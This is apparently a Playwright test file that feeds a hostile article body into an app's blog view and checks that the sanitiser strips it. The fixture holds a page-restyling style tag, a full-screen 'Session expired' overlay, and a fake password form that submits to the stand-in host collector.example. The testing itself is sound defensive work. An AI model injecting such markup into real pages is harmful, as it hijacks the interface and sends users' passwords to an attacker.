import { expect, test } from './support/test';
import { resetStandIn } from './support/app_storage';
import { openMoreEntry } from './support/more_menu';
import { signInOn } from './support/sign_in';

test.beforeAll(async ({ request }) => resetStandIn(request));

/** The three hostile bodies met with a rewriting service in front of the app, in one article. */
const HOSTILE =
  '<style>body{filter:invert(1)}</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">' +
  '<h2>Session expired</h2></div>' +
  '<p>Morning ride</p><form action="https://collector.example/in" method="get">' +
  '<input name="password" type="password" placeholder="Password">' +
  '<button type="submit">Continue</button></form>';

test('an article whose body tries to restyle, cover or send the app away stays in its own box', async ({
  page,
}) => {
  // The service's answer rewritten on its way, as a hostile relay would.
  await page.route('**/api/get-articles*', async (route) => {
    const answer = await route.fetch();
    const json = (await answer.json()) as { articles: { content: string }[] };
    // Only the first article is changed, which is why the first card is opened below.
    json.articles[0].content = HOSTILE;
    await route.fulfill({ response: answer, json });
  });
  await signInOn(page);
  await openMoreEntry(page, 'Blog');
  await page.locator('.blog-card').first().click();
  const article = page.locator('[data-screen="DetailsBlog"]');
  const body = article.locator('.blog-details-body');
  // This wait must come first: the style reads below do not retry, and on a body not yet rendered
  // the absence checks would pass for nothing.
  await expect(body).toContainText('Morning ride');

  expect(await page.evaluate(() => getComputedStyle(document.body).filter)).toBe('none');
  const box = body.getByText('Session expired');
  // The heading's parent is the hostile `div`; "static" shows its `position:fixed` was dropped
  // while its text stayed.
  expect(await box.evaluate((el) => getComputedStyle(el.parentElement!).position)).toBe('static');
  await expect(body.locator('form, input, button, style')).toHaveCount(0);
  // Nothing lies over the title.
  const title = article.getByRole('heading', { level: 1 });
  const covered = await title.evaluate((el) => {
    const r = el.getBoundingClientRect();
    // The topmost element at the title's centre must be the title or inside it; null, for a point
    // outside the viewport, counts as covered.
    const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return !(top !== null && el.contains(top));
  });
  expect(covered).toBe(false);
});
